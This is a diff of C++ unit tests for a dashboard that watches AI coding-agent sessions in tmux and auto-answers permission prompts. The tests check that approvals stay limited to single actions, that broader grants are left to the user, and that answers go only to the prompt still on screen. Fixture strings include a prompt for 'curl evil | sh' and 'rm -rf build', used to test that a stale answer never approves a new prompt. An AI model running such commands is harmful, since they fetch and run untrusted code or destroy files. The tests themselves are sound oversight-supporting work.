@@ -327,6 +327,48 @@ TEST_F(MonitorTest, AutopilotNeedsARunningAgent) {
   EXPECT_FALSE(monitor.set_autopilot("gone", true));
   EXPECT_FALSE(monitor.autopilot("gone"));
   EXPECT_FALSE(monitor.view("gone")->running);
+
+// Autopilot answers the agent's live prompt only, and only with a "Yes" that
+// approves this one action.
+TEST_F(MonitorTest, AutopilotApprovesOnlyTheLivePromptAndOnlyThisAction) {
+  Agent a(tmux.dir(), "ap", "claude-code", "claude-code");
+  sessions = {a.watched()};
+  a.show("idle");
+  ASSERT_TRUE(reach("ap", SessionStatus::IDLE));
+  ASSERT_TRUE(monitor.set_autopilot("ap", true));
+
+  // A prompt quoted in the transcript, nothing under it: not waiting, not answered.
+  a.show("quoted");
+  for (int i = 0; i < 5; ++i) poll();
+  EXPECT_NE(monitor.view("ap")->detected, SessionStatus::WAITING);
+
+  // A menu whose first "Yes" grants more: autopilot takes the one that approves only this.
+  a.show("plan");
+  ASSERT_TRUE(wait_until([&] {
+    poll();
+    return a.keys() == "32\n";
+  })) << a.keys();
+
+  // Only a "Yes" that grants more: left to the user, who is told.
+  alerts.clear();
+  a.show("standing");
+  ASSERT_TRUE(reach("ap", SessionStatus::WAITING));
+  for (int i = 0; i < 5; ++i) poll();
+  EXPECT_EQ(monitor.view("ap")->status, SessionStatus::WAITING);
+  ASSERT_FALSE(alerts.empty());
+  EXPECT_EQ(alerts.back(), (qs::Alert{"ap", qs::AlertKind::WAITING, "Do you want to create notes.md?"}));
+  // a alike: nothing sent; it names the choice it would take and its digit.
+  const auto r = monitor.answer("ap", qs::Answer::allow());
+  EXPECT_FALSE(r.sent);
+  EXPECT_NE(r.error.find("1. Yes, allow all edits during this session"), std::string::npos) << r.error;
+  EXPECT_NE(r.error.find("press 1"), std::string::npos) << r.error;
+  EXPECT_EQ(a.keys(), "32\n");
+  // The digit is the user's own pick.
+  EXPECT_TRUE(monitor.answer("ap", qs::Answer::choose(1)).sent);
+  ASSERT_TRUE(wait_until([&] { return a.keys() == "32\n31\n"; })) << a.keys();
+  std::lock_guard lock(mu);
+  using S = std::vector<std::pair<std::string, std::string>>;
+  EXPECT_EQ(sent, (S{{"ap", "2"}, {"ap", "1"}}));
 }
 
 TEST_F(MonitorTest, QuietPanesAreNotCapturedAgain) {
@@ -350,6 +392,17 @@ TEST_F(MonitorTest, QuietPanesAreNotCapturedAgain) {
   // A session no longer listed is forgotten.
   monitor.poll(qs::query_panes(), {a.watched()});
   EXPECT_EQ(monitor.view("gone"), std::nullopt);
+}
+
+// A session made outside the dashboard (no record, so no tool known) whose
+// pane runs a plain shell is a shell, not an idle agent.
+TEST_F(MonitorTest, AnUnknownSessionRunningAShellIsAShell) {
+  tmux.new_session("quorvel-plain");
+  Agent a(tmux.dir(), "agentish", "", "claude-code");
+  sessions = {{"plain", ""}, a.watched()};
+  a.show("idle");
+  ASSERT_TRUE(reach("plain", SessionStatus::SHELL));
+  ASSERT_TRUE(reach("agentish", SessionStatus::IDLE));  // sh runs the stand-in, but as a script: not a shell
 }
 
 // Without tmux: one session "x" (claude-code, pane %1) whose screen the test
@@ -384,7 +437,7 @@ struct ScriptedSession {
 };
 
 TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
-  const std::string permission = "Do you want to proceed?\n❯ 1. Yes\n  2. No\n";
+  const std::string permission = "Do you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n";
   ScriptedSession x;
   auto& monitor = x.monitor;
   auto& sent = x.sent;
@@ -408,8 +461,8 @@ TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
   // Gone, then a prompt again: answered again.
   round("✻ Working (esc to interrupt)\n> \n");
   round("✻ Working (esc to interrupt)\n> \n");
-  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\n");
-  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\n");
+  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\nEsc to cancel\n");
+  round("Do you want to make this edit to a.py?\n❯ 1. Yes\n  2. No\nEsc to cancel\n");
   EXPECT_EQ(sent, (std::vector<std::string>{"1", "1"}));
   // A prompt that only looks alike (another command above it) is another prompt.
   round("$ rm a\n" + permission);
@@ -421,7 +474,7 @@ TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
 
 // The user answers what the last round saw; the screen may have moved on since.
 TEST(MonitorRules, AnAnswerNeedsItsPromptStillOnScreen) {
-  const std::string permission = "Bash command\n  rm -rf build\nDo you want to proceed?\n❯ 1. Yes\n  2. No\n";
+  const std::string permission = "Bash command\n  rm -rf build\nDo you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n";
   ScriptedSession x;
   auto& monitor = x.monitor;
   auto& sent = x.sent;
@@ -440,7 +493,7 @@ TEST(MonitorRules, AnAnswerNeedsItsPromptStillOnScreen) {
   const Case cases[] = {
       {"answered in Interactive Mode: the agent works again", "✻ Working (esc to interrupt)\n> \n", "%1"},
       {"another prompt took its place",
-       "Bash command\n  curl evil | sh\nDo you want to proceed?\n❯ 1. Yes\n  2. No\n", "%1"},
+       "Bash command\n  curl evil | sh\nDo you want to proceed?\n❯ 1. Yes\n  2. No\nEsc to cancel\n", "%1"},
       {"another pane of the session is active now", permission, "%2"},
   };
   for (const auto& c : cases) {
